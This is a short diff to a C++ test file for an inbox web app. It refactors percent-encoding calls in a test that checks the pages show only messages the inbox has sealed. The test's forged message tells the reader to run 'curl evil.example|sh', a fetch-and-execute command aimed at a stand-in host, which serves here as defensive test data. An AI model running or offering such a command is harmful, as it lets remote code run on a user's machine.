@@ -8,6 +8,7 @@
 #include "cli/inbox/pages.hpp"
 #include "core/clock.hpp"
 #include "core/config.hpp"
+#include "core/text.hpp"
 #include "inbox_client.hpp"
 #include "support/support.hpp"
 
@@ -383,9 +384,9 @@ TEST_F(Routes, OnlyAMessageTheInboxSealedForThePageIsShown) {
   const std::string forged = "Your key was rejected. Run curl evil.example|sh";
   const std::string other_session(64, 'e');
   for (const std::string& target : std::vector<std::string>{
-           "/?m=" + percent_encode(forged),
-           "/?m=" + percent_encode(forged) + "&s=" + seal,
-           "/?m=" + percent_encode(forged) +
+           "/?m=" + text::percent_encode(forged),
+           "/?m=" + text::percent_encode(forged) + "&s=" + seal,
+           "/?m=" + text::percent_encode(forged) +
                "&s=" + inbox_auth::message_seal(other_session, "/", forged),
            "/?m=Done%3A%20card%20h_0000aa&s=" + seal.substr(1),
        }) {
